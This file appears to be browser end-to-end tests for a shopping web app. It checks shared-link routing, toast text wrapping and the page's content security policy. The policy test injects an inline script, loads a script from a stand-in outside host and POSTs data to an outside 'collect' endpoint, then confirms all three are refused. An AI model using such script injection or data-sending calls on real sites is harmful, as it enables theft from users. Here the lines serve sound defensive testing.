/*
 * Checks three guarantees of the app without logging in: a shared link lands on its page, the
 * document's content policy refuses foreign scripts and connections, and a very long toast stays
 * within three lines. The journeys are independent; each loads the app itself and signals failure
 * by throwing.
 */
import { expectText, expectTopRoute, type Journey } from './journey'

export const journeys: Journey[] = [
  {
    name: 'links: a shared custom-page link opens that page',
    async run({ page, baseURL }) {
      // the address a custom page's "分享底价" copies: the app's domain and the page path
      await page.goto(`${baseURL}/pages/page/index?id=12&QRtype=page`)
      await expectTopRoute(page, '/pages/page/index')
      await expectText(page.locator('.lm-page[data-top="true"] .bar-title'), '新人专享')
      // The link has a plain path, but the app must end on its hash route with the id kept. Only
      // the start is compared, so further query such as QRtype may follow.
      if (!new URL(page.url()).hash.startsWith('#/pages/page/index?id=12')) throw new Error(`the app's address is ${page.url()}`)
    },
  },
  {
    name: 'safety: the document runs no injected or outside script and connects only to its hosts',
    async run({ page, baseURL }) {
      await page.goto(`${baseURL}/`)
      await expectTopRoute(page, '/pages/index')
      const outcome = await page.evaluate(async () => {
        const refused: string[] = []
        // Listening has to begin before the attempts below, or their refusals would be missed.
        document.addEventListener('securitypolicyviolation', (e) => refused.push(e.effectiveDirective))
        const w = window as unknown as Record<string, unknown>
        const inline = document.createElement('script')
        // If the inline script ran, it would leave this mark on window, which is read at the end.
        inline.textContent = 'window.__inlineRan = true'
        document.head.appendChild(inline)
        const outside = document.createElement('script')
        outside.src = 'https://outside.test/x.js'
        document.head.appendChild(outside)
        let fetched = true
        // A refused fetch rejects, but so does one to a host that cannot be reached. The
        // connect-src check below is what shows that the policy did it.
        try {
          await fetch('https://outside.test/collect', { method: 'POST', body: 'x' })
        } catch {
          fetched = false
        }
        // The app's own API must still answer, so a policy that blocks everything fails too.
        const own = (await fetch('/api/veskmart/common/init')).ok
        // Violation events are delivered in a later task, so they get a moment to arrive.
        await new Promise((r) => setTimeout(r, 100))
        return { inline: w.__inlineRan === true, fetched, own, refused: [...new Set(refused)].sort() }
      })
      if (outcome.inline || outcome.fetched || !outcome.own) throw new Error(`the policy let through ${JSON.stringify(outcome)}`)
      for (const d of ['connect-src', 'script-src-elem']) {
        if (!outcome.refused.includes(d)) throw new Error(`expected a refusal under ${d}, got ${outcome.refused.join(', ')}`)
      }
    },
  },
  {
    name: 'toast: a very long message shows at most three lines',
    async run({ page, baseURL, shot }) {
      const long = '服务暂时不可用，请稍后再试。'.repeat(200)
      // Set before the page loads, so no request for the list can slip past to the real answer.
      await page.route('**/api/veskmart/product/likes**', (route) => route.fulfill({ json: { code: 0, msg: long, data: null } }))
      await page.goto(`${baseURL}/`)
      await expectTopRoute(page, '/pages/index')
      // the guess-you-like list comes last: the home pane builds it as the user scrolls near it
      const pane = page.locator('.lm-page[data-top="true"] .pane[data-item="home"] .vesk-shop-page')
      // At most 30 steps of one pane height. If the list never appears the loop just ends, and the
      // wait for the toast fails instead.
      for (let i = 0; i < 30 && !(await page.locator('.vesk-page-likes').count()); i++) {
        await pane.evaluate((el) => el.scrollBy(0, el.clientHeight))
        await page.waitForTimeout(150)
      }
      const text = page.locator('.lm-toast__text').filter({ hasText: '服务暂时不可用' })
      await text.waitFor({ state: 'visible' })
      const { height, line } = await text.evaluate((el) => ({
        height: el.getBoundingClientRect().height,
        line: parseFloat(getComputedStyle(el).lineHeight),
      }))
      await shot('toast-long-message')
      // Negated on purpose: a line height of "normal" parses to NaN, and this form then throws,
      // where `height > ...` would pass. Lines of 20px allow 61px, one of them for rounding.
      if (!(height <= line * 3 + 1)) throw new Error(`the toast's text is ${height}px high, over three lines of ${line}px`)
    },
  },
]
